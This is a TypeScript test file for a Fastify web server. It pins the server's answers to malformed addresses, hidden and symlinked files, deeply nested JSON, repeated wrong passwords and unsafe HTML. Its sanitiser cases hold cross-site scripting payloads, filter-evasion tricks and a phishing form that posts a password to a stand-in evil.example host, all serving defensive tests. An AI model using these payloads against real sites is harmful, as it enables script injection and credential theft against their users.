/*
 * Runs the server against unusual or hostile input and pins the exact answers it gives: malformed
 * addresses, hidden or linked files, deeply nested JSON, repeated wrong passwords, unclean HTML
 * and deletions that match nothing. Tests take their server from one shared harness, whose cleanup
 * runs after each of them. Requests mostly go through Fastify's in-process `inject` or the form
 * and JSON helpers, while malformed targets travel over a real socket. The HTML rules are checked
 * twice, through served pages and by calling the sanitiser directly.
 */
import fs from 'node:fs'
import http from 'node:http'
import type { AddressInfo } from 'node:net'
import path from 'node:path'
import type { FastifyInstance } from 'fastify'
import { afterEach, describe, expect, it } from 'vitest'
import { sanitizeServerHtml } from '../src/rules/html'
import { Harness, PASSWORD, login, postForm, postJson } from './helpers'
import { sql } from '../src/store/store'

const h = new Harness()
afterEach(() => h.cleanup())

/** A raw request over a socket, so the address reaches the server exactly as written. */
async function rawGet(app: FastifyInstance, target: string): Promise<{ status: number; type: string; body: string }> {
  // Port 0 lets the system choose a free port. The real number exists only once listening has
  // begun, so the `AddressInfo` cast below relies on this await.
  await app.listen({ port: 0, host: '127.0.0.1' })
  const { port } = app.server.address() as AddressInfo
  return new Promise((resolve, reject) => {
    // `http.request` sends `path` without normalising it, but throws on spaces and control
    // characters, so a target has to carry those percent-encoded.
    const req = http.request({ host: '127.0.0.1', port, method: 'GET', path: target }, (res) => {
      let body = ''
      // Decoding on the stream keeps a Chinese character whole when its bytes are split between
      // two chunks.
      res.setEncoding('utf8')
      res.on('data', (chunk) => (body += chunk))
      res.on('end', () => resolve({ status: res.statusCode ?? 0, type: String(res.headers['content-type']), body }))
    })
    // A connection dropped without an answer rejects here, so the test fails at once instead of
    // waiting for its timeout.
    req.on('error', reject)
    req.end()
  })
}

describe('addresses the server cannot serve', () => {
  // At 20,003 characters this alone exceeds Node's default 16 KiB limit on request headers, so the
  // HTTP parser can give up before any route is reached.
  const longQuery = `?q=${'a'.repeat(20_000)}`

  // Each row fails at a different stage. `%E0%A4%A` ends in an escape with one hex digit and
  // cannot be decoded, while the 304-character name decodes well but is longer than the 255 that
  // common file systems allow. All must end in the same plain 404.
  it.each([
    ['a NUL in a stored file name', '/files/uploads/a%00b.png'],
    ['a NUL after a picture name', '/files/goods/1.png%00'],
    ['a bad percent-encoding', '/files/%E0%A4%A'],
    ['an oversized query', `/files/goods/1.png${longQuery}`],
    ['a name the file system refuses', `/files/uploads/${'a'.repeat(300)}.png`],
  ])('should answer 404 under /files when it holds %s', async (_case, target) => {
    const app = await h.server()
    const res = await rawGet(app, target)
    expect(res.status).toBe(404)
    expect(res.body).toBe('Not Found')
  })

  // Here a failure still travels as HTTP 200, with `status: 'n'` and a message in the JSON body.
  // The oversized query must get the same message with and without the prefix.
  it.each([
    ['a bad percent-encoding in the path', '/myapi/%zz', '请求无效'],
    ['a bad percent-encoding in an endpoint path', '/myapi/Wap/Single/%E0%A4%A', '请求无效'],
    ['an oversized query', `/myapi/Wap/Single/getUser${longQuery}`, '请求数据过大'],
    ['an oversized query without the prefix', `/Wap/Single/getUser${longQuery}`, '请求数据过大'],
    ['a NUL in the path', '/myapi/Wap/Single/getUser%00', '接口不存在'],
  ])('should answer a failure envelope under /myapi for %s', async (_case, target, msg) => {
    const app = await h.server()
    const res = await rawGet(app, target)
    expect(res.status).toBe(200)
    expect(res.type).toMatch(/^application\/json/)
    expect(JSON.parse(res.body)).toEqual({ status: 'n', msg })
  })

  it('should keep serving after refusing a request its parser gave up on', async () => {
    const app = await h.server()
    // The answer is ignored on purpose; what matters is that the same app then handles an ordinary
    // request. `denglu` differs from the `n` of a refused request, which shows the endpoint itself
    // replied.
    await rawGet(app, `/myapi/Wap/Single/getUser${longQuery}`)
    expect((await postForm(app, '/myapi/Wap/Single/getUser')).json().status).toBe('denglu')
  })
})

describe('stored files', () => {
  // Keys are paths relative to a new temporary folder. Parent folders are made as needed, and the
  // returned folder is ready to pass to `h.server`.
  function dataWith(files: Record<string, string>): string {
    const dataDir = h.tempDir()
    for (const [rel, text] of Object.entries(files)) {
      fs.mkdirSync(path.dirname(path.join(dataDir, rel)), { recursive: true })
      fs.writeFileSync(path.join(dataDir, rel), text)
    }
    return dataDir
  }

  it.each(['/files/uploads/.hidden.png', '/files/.uploads/a.png', '/files/uploads/%2ehidden.png'])(
    'should not serve the dotfile %s',
    async (url) => {
      // Both files really exist, so a 404 means refusal and not absence. The `%2e` address names
      // the same file as the first one, so the dot has to be recognised after decoding.
      const dataDir = dataWith({ 'files/uploads/.hidden.png': 'SECRET', 'files/.uploads/a.png': 'SECRET' })
      const app = await h.server({ dataDir })
      const res = await app.inject({ method: 'GET', url })
      expect(res.statusCode).toBe(404)
      expect(res.body).not.toContain('SECRET')
    },
  )

  it('should not follow a link that leads out of the files folder', async () => {
    const dataDir = dataWith({ 'outside.png': 'SECRET', 'files/uploads/inside.png': 'PUBLIC' })
    // One link points at a file and the other at a whole folder. In `up/outside.png` the last part
    // is an ordinary file, so checking only the final name for a link would miss it.
    fs.symlinkSync(path.join(dataDir, 'outside.png'), path.join(dataDir, 'files', 'uploads', 'out.png'))
    fs.symlinkSync(dataDir, path.join(dataDir, 'files', 'uploads', 'up'))
    const app = await h.server({ dataDir })
    for (const url of ['/files/uploads/out.png', '/files/uploads/up/outside.png']) {
      const res = await app.inject({ method: 'GET', url })
      expect(res.statusCode).toBe(404)
      expect(res.body).not.toContain('SECRET')
    }
    // An ordinary file beside the links is still served, which rules out a wrong data folder as
    // the cause of the 404s.
    expect((await app.inject({ method: 'GET', url: '/files/uploads/inside.png' })).body).toBe('PUBLIC')
  })

  it('should not serve dotfiles of the built app', async () => {
    const staticDir = h.tempDir()
    fs.writeFileSync(path.join(staticDir, 'index.html'), '<div id="app"></div>')
    fs.writeFileSync(path.join(staticDir, '.env'), 'SECRET=1')
    const app = await h.server({ staticDir })
    const res = await app.inject({ method: 'GET', url: '/.env' })
    expect(res.statusCode).toBe(404)
    expect(res.body).not.toContain('SECRET')
  })
})

describe('deeply nested bodies', () => {
  it('should refuse JSON nested deeper than any request needs, without parsing it', async () => {
    const app = await h.server()
    // The payload is well-formed JSON, 200,000 opening brackets and as many closing ones, so only
    // its depth can be the reason for refusal.
    const depth = 200_000
    const res = await app.inject({
      method: 'POST', url: '/Wap/Single/login', headers: { 'content-type': 'application/json' },
      payload: `${'['.repeat(depth)}${']'.repeat(depth)}`,
    })
    expect(res.json()).toEqual({ status: 'n', msg: '请求数据层级过深' })
  })

  it('should take lists of line objects and brackets inside texts', async () => {
    const app = await h.server()
    // Real nesting is three levels: object, list, object. The unclosed brackets sit inside a
    // string, so a depth count that ignored quoting would wrongly refuse this body.
    const res = await postJson(app, '/Wap/Single/login', {
      username: '13800000001', password: PASSWORD, gids: [{ gid: 1, spec: '[[[[[[[[[[[[' }],
    })
    expect(res.json().status).toBe('y')
  })
})

describe('sign-in limit', () => {
  // `remoteAddress` sets the client address that the server sees, which lets a test vary phone and
  // address independently.
  async function signIn(app: FastifyInstance, username: string, password: string, ip = '10.0.0.1') {
    return (await app.inject({
      method: 'POST', url: '/Wap/Single/login', remoteAddress: ip,
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      payload: new URLSearchParams({ username, password }).toString(),
    })).json()
  }

  it('should refuse even the right password when a phone had too many wrong ones', async () => {
    const app = await h.server({ signInLimit: { perPhone: 3, perAddress: 100 } })
    for (let i = 0; i < 3; i++) expect((await signIn(app, '13800000001', 'wrong')).msg).toBe('手机号或密码错误')
    // Three wrong tries use up the phone's limit. This fourth one has the right password and comes
    // from another address, so the refusal must hang on the phone; the next line shows that
    // another phone can still sign in from the first address.
    const refused = await signIn(app, '13800000001', PASSWORD, '10.0.0.2')
    expect(refused).toEqual({ status: 'n', msg: '密码错误次数过多，请15分钟后再试' })
    expect((await signIn(app, '13800000003', PASSWORD)).status).toBe('y')
  })

  it('should refuse an address that tried too many phones, unknown ones included', async () => {
    const app = await h.server({ signInLimit: { perPhone: 100, perAddress: 4 } })
    // Four phones with one wrong try each stay far below the phone limit but reach the address
    // limit of 4. The right password is then refused from this address and accepted from another.
    for (const phone of ['13800000001', '13800000002', '13911112222', '13911113333']) {
      expect((await signIn(app, phone, 'wrong')).status).toBe('n')
    }
    expect((await signIn(app, '13800000003', PASSWORD)).msg).toMatch(/^密码错误次数过多/)
    expect((await signIn(app, '13800000003', PASSWORD, '10.0.0.9')).status).toBe('y')
  })

  it('should start a phone afresh after its right password', async () => {
    const app = await h.server({ signInLimit: { perPhone: 3, perAddress: 100 } })
    await signIn(app, '13800000001', 'wrong')
    await signIn(app, '13800000001', 'wrong')
    expect((await signIn(app, '13800000001', PASSWORD)).status).toBe('y')
    // Were the count not cleared by the success above, these two would bring it to 4, past the
    // limit of 3, and the last sign-in would be refused.
    await signIn(app, '13800000001', 'wrong')
    await signIn(app, '13800000001', 'wrong')
    expect((await signIn(app, '13800000001', PASSWORD)).status).toBe('y')
  })

  it('should count guesses sent at once before any of them is checked', async () => {
    const app = await h.server({ signInLimit: { perPhone: 3, perAddress: 100 } })
    // Ten guesses start together and exactly three may get the wrong-password answer. If a guess
    // were counted only after its password check, more could slip through before the count rose.
    const answers = await Promise.all(Array.from({ length: 10 }, () => signIn(app, '13800000001', 'wrong')))
    expect(answers.filter((a) => a.msg === '手机号或密码错误')).toHaveLength(3)
  })
})

describe('server HTML pages', () => {
  const HOSTILE = '<h2>条款</h2><script>alert(1)</script><img src="x" onerror="alert(2)">' +
    '<a href="javascript:alert(3)">a</a><a href="//evil.example/">b</a><p style="color:red">留下</p>'

  it('should serve an agreement sanitised, with a restrictive content security policy', async () => {
    const app = await h.server()
    // Writing straight to the table means the markup is stored as it stands, so the cleaning has
    // to happen when the page is served.
    await app.db.run(sql`UPDATE agreements SET html = ${HOSTILE} WHERE key = 'fuwuxieyi'`)
    const res = await app.inject({ method: 'GET', url: '/Wap/Single/fuwuxieyi' })
    expect(res.body).toBe('<h2>条款</h2><img /><a>a</a><a>b</a><p style="color:red">留下</p>')
    expect(res.headers['content-security-policy']).toMatch(/default-src 'none'/)
    expect(res.headers['content-security-policy']).not.toMatch(/script-src/)
  })

  it('should serve the illustrated detail sanitised inside its own page', async () => {
    const app = await h.server()
    // The page is addressed by `gid` while the content belongs to the series, so a period of the
    // chosen series is looked up to reach it.
    const sid = (await app.db.value(sql`SELECT sid FROM draw_series LIMIT 1`)) as number
    const gid = (await app.db.value(sql`SELECT gid FROM draw_periods WHERE sid = ${sid} LIMIT 1`)) as number
    // The title tries to close its own element and open a script. It must come out as text, with
    // `<` written as `&#60;`.
    await app.db.run(sql`UPDATE draw_series SET content = ${HOSTILE}, title = ${'</title><script>x()</script>'} WHERE sid = ${sid}`)
    const res = await app.inject({ method: 'GET', url: `/Wap/goods/tuwen?gid=${gid}` })
    expect(res.body).toContain('<body><h2>条款</h2><img /><a>a</a>')
    expect(res.body).not.toMatch(/<script|onerror|javascript:|evil\.example/)
    expect(res.body).toContain('<title>&#60;/title&#62;&#60;script&#62;x()&#60;/script&#62;</title>')
    expect(res.headers['content-security-policy']).toMatch(/default-src 'none'/)
  })

  // Output is rebuilt, not trimmed: `href=/help` gains quotes and an open `<b>` is closed.
  // Scripts, styles, buttons, selects and textareas vanish with their content, whereas forms,
  // labels and fieldsets lose only their tags. A style that loads an image is dropped whole, even
  // its `color:red`, but positioning is removed one declaration at a time: the fixed `div` keeps
  // `width:100%;height:100%`.
  it.each([
    ['<p onclick="x()">t</p>', '<p>t</p>'],
    ['<a href="jav&#x61;script:x()">t</a>', '<a>t</a>'],
    ['<a href="java\tscript:x()">t</a>', '<a>t</a>'],
    ['<a href="/\\evil.example">t</a>', '<a>t</a>'],
    ['<a href="java&Tab;script:x()">t</a>', '<a>t</a>'],
    ['<a href="https://lumora.example/a?b=1&amp;c=2">t</a>', '<a href="https://lumora.example/a?b=1&amp;c=2">t</a>'],
    ['<a href=/help>t</a>', '<a href="/help">t</a>'],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img />'],
    ['<scr<script>ipt>x()</script>', 'ipt&gt;x()'],
    ['<p style="background:url(https://evil.example)">t</p>', '<p>t</p>'],
    ['<svg><script>x()</script></svg>后', '后'],
    ['<iframe src="https://evil.example"></iframe>', ''],
    ['<!-- <script>x()</script> -->t', 't'],
    ['a < b', 'a &lt; b'],
    ['<p title="a&quot; onload=&quot;x()">t</p>', '<p title="a&quot; onload=&quot;x()">t</p>'],
    ['<style>body{}</style><b>x', '<b>x</b>'],
    ['<p style="background:url(/files/a.png)">t</p>', '<p>t</p>'],
    ['<p style="background-image:url(a.png)">t</p>', '<p>t</p>'],
    ['<p style="background:URL (a.png);color:red">t</p>', '<p>t</p>'],
    ['<p style="color:red;background:u\\72l(a.png)">t</p>', '<p>t</p>'],
    ['<p style="background:image-set(a.png 1x)">t</p>', '<p>t</p>'],
    ['<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">盖住</div>', '<div style="width:100%;height:100%">盖住</div>'],
    ['<div style="position:absolute;inset:0">t</div>', '<div>t</div>'],
    ['<div style="position:sticky;top:0">t</div>', '<div>t</div>'],
    ['<div style="transform:translate(0,-500px);color:red">t</div>', '<div style="color:red">t</div>'],
    ['<p style="margin:-900px 0 0 0;margin-top:-50%;margin-left:auto">t</p>', '<p style="margin-left:auto">t</p>'],
    ['<form action="https://evil.example/steal" method="post">账号<input name="pw" type="password"><button formaction="https://evil.example">登录</button></form>', '账号'],
    ['<select name="s"><option>甲</option></select><textarea>乙</textarea>丙', '丙'],
    ['<label>名<input type="checkbox" checked></label><fieldset><legend>组</legend></fieldset>', '名组'],
    ['<input type="image" src="https://evil.example/p.png" formaction="https://evil.example">', ''],
  ])('should rebuild %s as %s', (input, output) => {
    expect(sanitizeServerHtml(input)).toBe(output)
  })
})

describe('wish list deletion', () => {
  it('should say deleted only when it deleted a line', async () => {
    const app = await h.server()
    const token = await login(app, '13800000001')
    const call = async (fid: string) => (await postJson(app, '/Wap/Jason/delCartsOne', { token, fid })).json()
    // The account must start with at least one entry, or `entry` is undefined and the test breaks
    // below.
    const [entry] = (await postJson(app, '/Wap/Jason/getAllCarts', { token })).json().list
    expect(await call('424242')).toEqual({ status: 'n', msg: '心愿单中没有所选商品' })
    // One known and one unknown id fail together. The next call still finds the known line, which
    // proves that the mixed request deleted nothing, so this order matters.
    expect(await call(`${entry.goodsid},424242`)).toEqual({ status: 'n', msg: '心愿单中没有所选商品' })
    expect(await call(String(entry.goodsid))).toEqual({ status: 'y', msg: '删除成功' })
    expect(await call(String(entry.goodsid))).toEqual({ status: 'n', msg: '心愿单中没有所选商品' })
  })
})
